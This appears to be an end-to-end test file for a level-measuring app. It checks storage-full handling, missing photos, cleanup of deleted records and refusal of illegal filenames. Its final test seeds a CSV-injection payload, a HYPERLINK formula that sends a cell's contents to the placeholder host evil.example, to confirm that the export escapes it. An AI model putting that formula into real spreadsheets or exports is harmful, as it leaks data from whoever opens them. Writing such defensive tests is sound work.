// Full storage, files deleted behind the app, deleted records and names that break archives:
// each is told, and nothing saved is lost.
import assert from 'node:assert/strict';
import { describe, it } from 'node:test';

import type { Page } from 'playwright-core';

import type { LevelPatch } from '../src/simulator';
import {
  EXPORTS,
  IMAGES,
  csvRows,
  downloadBytes,
  listFolder,
  openDataTabWith,
  seedRecord,
  storedRecords,
  unzip,
  writeFile,
} from './exportSupport';
import { photoJpeg } from '../scripts/fixtures/photoFixture';
import { fillQuota, freeQuota, limitFileStorage } from './databaseSupport';
import {
  eventually,
  eventuallyEqual,
  screenshot,
  settled,
  sharedBrowser,
  simulator,
  withApp,
  withProfileApp,
} from './support';

const browser = sharedBrowser();
/**
 * The simulated device's id, used both in the test id of its list entry and in the calls that set
 * its reading.
 */
const LEVEL = 'SIM-LX60';
/**
 * Alert titles and messages are written out here in English, so these tests depend on the app
 * running in that language.
 */
const NOT_SAVED = 'Not saved';
const FILE_NAME_ERROR = 'This name cannot be used for a file.';

/** Opens the levels function, connects the simulated level and goes to the Data tab. */
async function connectLevelOnDataTab(page: Page, patch: LevelPatch): Promise<void> {
  await page.getByTestId('tile.digitalLevel').getByRole('button').last().click();
  await page.getByTestId(`deviceItem.${LEVEL}.connect`).click();
  await page.getByTestId('DeviceDetail').waitFor();
  await simulator(page, 'setLevel', LEVEL, patch);
  await page.getByTestId('tab.data').click();
  await page.getByTestId('SaveDataList').waitFor();
  await settled(page.getByTestId('livePanel'));
}

/** "Save +" on the live panel with a photo from the library. */
async function saveWithPhoto(page: Page, name: string): Promise<void> {
  const chooser = page.waitForEvent('filechooser');
  await page.getByTestId('livePanel.saveWithImage').click();
  await page.getByText('Choose from Library ...').click();
  // The photo is made while the chooser is already waiting. The name given here is the one the app
  // sees; no file of that name exists on disk.
  await (
    await chooser
  ).setFiles({ name, mimeType: 'image/jpeg', buffer: await photoJpeg(200, 150, '#3355ff') });
}

/** Waits for the app's alert with this title, answers its text and closes it. */
async function dismissAlert(page: Page, title: string): Promise<string> {
  const alert = page.getByTestId('alert').filter({ hasText: title }).last();
  await alert.waitFor();
  // Read before the click, because the alert and its text are gone afterwards.
  const text = (await alert.textContent()) ?? '';
  await alert.getByTestId('alert.button.0').click();
  // Waiting until it is gone keeps a later call from finding this same alert again.
  await alert.waitFor({ state: 'detached' });
  return text;
}

async function openDetail(page: Page, row = 0): Promise<void> {
  await page.getByTestId(`saveDataRow.${row}`).click();
  await settled(page.getByTestId('SaveDataDetail'));
}

describe('nothing lost', () => {
  it('says so for a non-image photo and for a full file storage, and keeps what was saved', async () => {
    await withApp(browser(), async ({ context, page }) => {
      await connectLevelOnDataTab(page, { angle: 3.5, unit: '1', mode: '1', orientation: '1' });
      // A text picked as the photo is no photo: said, and nothing stored.
      const chooser = page.waitForEvent('filechooser');
      await page.getByTestId('livePanel.saveWithImage').click();
      await page.getByText('Choose from Library ...').click();
      await (
        await chooser
      ).setFiles({ name: 'notes.jpg', mimeType: 'image/jpeg', buffer: Buffer.from('Just words.') });
      await dismissAlert(page, 'File could not be read');
      assert.deepEqual(await storedRecords(page), []);
      await eventuallyEqual(() => listFolder(page, 'cache/picked'), []);

      await saveWithPhoto(page, 'first.jpg');
      await eventually(async () => assert.equal((await storedRecords(page)).length, 1), 10000);
      const [first] = await storedRecords(page);

      await limitFileStorage(context, page, 512);
      await saveWithPhoto(page, 'second.jpg');
      await dismissAlert(page, NOT_SAVED);
      assert.equal((await storedRecords(page)).length, 1);
      assert.deepEqual(await listFolder(page, IMAGES), [first?.image?.name]);
      for (const folder of ['cache/picked', 'cache/ImageMarker']) {
        await eventuallyEqual(() => listFolder(page, folder), [], folder);
      }

      await page.getByTestId('saveDataRow.0.menu').click();
      await page.getByTestId('saveDataRow.0.export').click();
      await dismissAlert(page, 'Export failed');
      await page.getByTestId('exportBusy').waitFor({ state: 'detached' });

      await limitFileStorage(context, page, null);
      await page.reload();
      await page.getByTestId('QuorvenixMeasures').waitFor();
      assert.deepEqual(await storedRecords(page), [first]);
      assert.deepEqual(await listFolder(page, IMAGES), [first?.image?.name]);
    });
  });

  it('keeps a note typed while the storage is full in its field and says it was not saved', async () => {
    await withProfileApp({}, async ({ context, page }) => {
      await openDataTabWith(page, [seedRecord({ comment: 'first note' })]);
      await openDetail(page);
      await fillQuota(context, page);
      // Longer than the note it replaces: the row needs room for what it adds.
      const note = `second note ${'x'.repeat(4000)}`;
      await page.getByTestId('detail.note').fill(note);
      await page.getByTestId('detail.reading').click();
      assert.match(await dismissAlert(page, NOT_SAVED), /could not be saved/);
      assert.equal(await page.getByTestId('detail.note').inputValue(), note);
      assert.equal((await storedRecords(page))[0]?.comment, 'first note');

      await freeQuota(context, page);
      await page.getByTestId('detail.note').click();
      await page.getByTestId('detail.reading').click();
      await eventually(async () => assert.equal((await storedRecords(page))[0]?.comment, note));
      await page.reload();
      await page.getByTestId('QuorvenixMeasures').waitFor();
      assert.equal((await storedRecords(page))[0]?.comment, note);
    });
  });

  it('names a photo deleted behind the app, on the detail screen and in the export', async () => {
    await withApp(browser(), async ({ page }) => {
      const photo = await photoJpeg(64, 48, '#00aa00');
      await writeFile(page, `${IMAGES}/QUORVENIX_17.jpg`, photo);
      await openDataTabWith(page, [
        seedRecord({ image: { name: 'QUORVENIX_17.jpg', uri: '', fileSize: photo.length } }),
      ]);
      await page.evaluate(async (parts) => {
        let dir = await navigator.storage.getDirectory();
        for (const part of parts) dir = await dir.getDirectoryHandle(part);
        await dir.removeEntry('QUORVENIX_17.jpg');
      }, IMAGES.split('/'));
      await openDetail(page);
      await page.getByTestId('detail.image.missing').waitFor();
      await screenshot(page, 'detail-file-missing');
      await eventuallyEqual(
        () => page.getByTestId('detail.image.missing').textContent(),
        'File missing',
      );
      await page.getByTestId('detail.image').click();
      assert.match(await dismissAlert(page, 'File missing'), /QUORVENIX_17\.jpg/);
      assert.equal(await page.getByTestId('imagePreview').count(), 0);

      const download = page.waitForEvent('download');
      await page.getByTestId('detail.menu').click();
      await page.getByTestId('detail.menu.export').click();
      const file = await download;
      assert.match(await dismissAlert(page, 'Files missing'), /left out:\s*QUORVENIX_17\.jpg/);
      const names = Object.keys(unzip(await downloadBytes(file)));
      assert.equal(
        names.some((name) => name.endsWith('.jpg')),
        false,
      );
    });
  });

  it('leaves no photo of deleted records in the private files', async () => {
    await withApp(browser(), async ({ page }) => {
      await connectLevelOnDataTab(page, { angle: 1.5, unit: '1', mode: '1', orientation: '1' });
      await saveWithPhoto(page, 'a.jpg');
      await eventually(async () => assert.equal((await storedRecords(page)).length, 1), 10000);
      await saveWithPhoto(page, 'b.jpg');
      await eventually(async () => assert.equal((await storedRecords(page)).length, 2), 10000);
      const download = page.waitForEvent('download');
      await page.getByTestId('saveDataRow.0.menu').click();
      await page.getByTestId('saveDataRow.0.export').click();
      await download;
      await page.getByText('Successfully saved to downloads.').waitFor();
      await eventuallyEqual(async () => (await listFolder(page, EXPORTS)).length, 1);

      await page.getByTestId('saveDataRow.0.check').click();
      await page.getByTestId('saveDataRow.1.check').click();
      await page.getByTestId('saveDataList.selectionMenu').click();
      await page.getByTestId('saveDataList.selection.delete').click();
      await page.getByText('Yes', { exact: true }).click();
      await eventually(async () => assert.equal((await storedRecords(page)).length, 0));
      await eventually(async () => {
        for (const folder of [IMAGES, EXPORTS, 'cache/picked', 'cache/ImageMarker']) {
          assert.deepEqual(await listFolder(page, folder), [], folder);
        }
        const cached = await listFolder(page, 'cache');
        assert.deepEqual(
          cached.filter((name) => /\.(jpg|png|zip)$/.test(name)),
          [],
        );
      });
    });
  });

  it('refuses photo names that file systems cannot hold, and a text picked as a video', async () => {
    await withApp(browser(), async ({ page }) => {
      const photo = await photoJpeg(64, 48, '#aa0000');
      await writeFile(page, `${IMAGES}/QUORVENIX_17.jpg`, photo);
      await openDataTabWith(page, [
        seedRecord({ image: { name: 'QUORVENIX_17.jpg', uri: '', fileSize: photo.length } }),
      ]);
      await openDetail(page);
      await page.getByTestId('detail.image.edit').click();
      await page.getByTestId('detail.rename.image').waitFor();
      await settled(page.getByTestId('detail.rename.image'));
      for (const name of ['CON', 'a:b*c?"<>|', 'nul\u0000x', 'x'.repeat(201)]) {
        await page.getByTestId('detail.rename.image.input').fill(name);
        await eventuallyEqual(
          () => page.getByTestId('detail.rename.image.error').textContent(),
          FILE_NAME_ERROR,
          name,
        );
        // Rename does nothing: the file keeps its name and the dialog stays open.
        const confirm = page.getByTestId('detail.rename.image.confirm');
        await confirm.dispatchEvent('click');
        assert.deepEqual(await listFolder(page, IMAGES), ['QUORVENIX_17.jpg'], name);
        await page.getByTestId('detail.rename.image').waitFor();
      }
      await screenshot(page, 'rename-refused-name');
      await page.getByTestId('detail.rename.image.input').fill('Door');
      await page.getByTestId('detail.rename.image.error').waitFor({ state: 'detached' });
      await page.getByTestId('detail.rename.image.cancel').click();
      assert.deepEqual(await listFolder(page, IMAGES), ['QUORVENIX_17.jpg']);
      assert.equal((await storedRecords(page))[0]?.image?.name, 'QUORVENIX_17.jpg');

      // A text picked as the video: said, and no video kept. The row around "Add" is marked
      // disabled while it has no video, so the tap goes to the button's place.
      await page.getByTestId('detail.rename.image').waitFor({ state: 'detached' });
      const chooser = page.waitForEvent('filechooser');
      await page.getByTestId('detail.video.add').click({ force: true });
      await page.getByText('Choose from Library ...').click();
      await (
        await chooser
      ).setFiles({ name: 'notes.mp4', mimeType: 'video/mp4', buffer: Buffer.from('Just words.') });
      await dismissAlert(page, 'File could not be read');
      assert.equal((await storedRecords(page))[0]?.video, null);
      await eventuallyEqual(() => listFolder(page, 'cache/picked'), []);
    });
  });

  it('writes a note that a spreadsheet would run as text', async () => {
    await withApp(browser(), async ({ page }) => {
      // The comma and the double quotes also have to survive the quoting of the CSV, so the cell
      // is compared only after parsing.
      const formula = '=HYPERLINK("http://evil.example/?"&A1,"click")';
      await openDataTabWith(page, [
        seedRecord({ comment: formula, data: '-1.5', unit: '1', unitType: '°' }),
      ]);
      const download = page.waitForEvent('download');
      await page.getByTestId('saveDataRow.0.menu').click();
      await page.getByTestId('saveDataRow.0.export').click();
      const entries = unzip(await downloadBytes(await download));
      const csv = Object.entries(entries).find(([name]) => name.endsWith('.csv'))?.[1];
      // The first row holds the headings; the only record follows as the second.
      const [, row] = csvRows(csv);
      // The leading apostrophe makes a spreadsheet take the cell as text. The reading below starts
      // with a minus, which can also begin a formula, but it must stay a plain '-1.5°' without an
      // apostrophe.
      assert.equal(row?.[3], `'${formula}`);
      assert.equal(row?.[0], '-1.5°');
    });
  });
});
